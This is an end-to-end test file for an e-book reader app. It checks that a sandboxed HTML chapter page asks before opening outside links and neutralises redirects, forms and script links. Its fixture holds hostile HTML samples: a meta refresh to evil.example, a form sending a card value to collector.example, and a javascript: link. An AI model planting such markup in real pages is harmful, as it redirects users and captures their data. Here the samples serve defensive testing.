// The HTML chapter page never leaves the chapter: a tapped link asks before it
// opens outside, a refresh to another site and a form do nothing. The chapter
// comes from the backend stand-in, answering inside the browser context
// (support/backend-standin.mjs).

import assert from 'node:assert/strict';
import { describe } from 'node:test';
import { assertClean, journey, screenshot, seeText } from '../support/journey.mjs';
import { ACCOUNTS, COURSE, routeBackendStandin } from '../support/backend-standin.mjs';

// These journeys run against the build made with backend settings.
if (process.env.E2E_BACKEND_BASE_URL) process.env.E2E_BASE_URL = process.env.E2E_BACKEND_BASE_URL;
const enabled = Boolean(process.env.E2E_BACKEND_BASE_URL && process.env.E2E_BACKEND_PORT);

const EBOOK = { ...COURSE, id: 'ebook-1', type: 'ebook', title: 'Notes From the Hill', ebooks: null };
const BODY =
  '<h2>The first evening</h2><p>Read on, <a href="https://example.org/more">or find out more</a>.</p>' +
  '<meta http-equiv="refresh" content="1;url=https://evil.example/">' +
  '<form action="https://collector.example/send" method="get"><input name="card" value="1234"><button>Send it</button></form>' +
  '<p><a href="javascript:document.body.innerHTML=1">a script link</a></p>';
const CHAPTERS = [
  { id: 'c1', content_id: 'ebook-1', title: 'Evening', sort_order: 1, is_free: true, body_html: BODY, file_path: null, source_type: 'html' },
];

describe('the chapter page lock (backend stand-in)', { skip: !enabled && 'no backend build (E2E_BACKEND_BASE_URL unset)' }, () => {
  journey('a link asks first, a refresh and a form do nothing', async ({ page, session }) => {
    await routeBackendStandin(session.context, { rows: { content_items: [EBOOK], ebook_chapters: CHAPTERS } });
    await page.goto(session.url(`/login?from=${encodeURIComponent('/ebook/ebook-1/read?chapter=c1')}`));
    await page.getByLabel('Email', { exact: true }).fill(ACCOUNTS.learner.email);
    await page.getByLabel('Password', { exact: true }).fill(ACCOUNTS.learner.password);
    await page.getByRole('button', { name: 'Sign in', exact: true }).click();
    await page.waitForURL((url) => url.pathname === '/ebook/ebook-1/read', { timeout: 20_000 });
    const frame = page.frameLocator('iframe[title="Chapter"]');
    await frame.getByText('The first evening').waitFor();

    // The refresh would have fired after a second.
    await page.waitForTimeout(1800);
    await frame.getByText('The first evening').waitFor();
    assert.equal(await frame.locator('form, input, meta[http-equiv="refresh"]').count(), 0);

    await frame.getByText('or find out more').click();
    await seeText(page, 'Open this link?');
    await seeText(page, 'It opens outside Tarnimo: https://example.org/more');
    await screenshot(page, 'chapter-lock-link');
    await page.getByRole('button', { name: 'Cancel' }).click();
    await frame.getByText('a script link').click();
    await page.waitForTimeout(300);
    await frame.getByText('The first evening').waitFor();
    assert.equal(await page.getByText('Open this link?').count(), 0);
    // Nothing was sent to the link's, the refresh's or the form's host.
    assert.deepEqual(session.externalRequests, []);
    assertClean(session);
  });
});
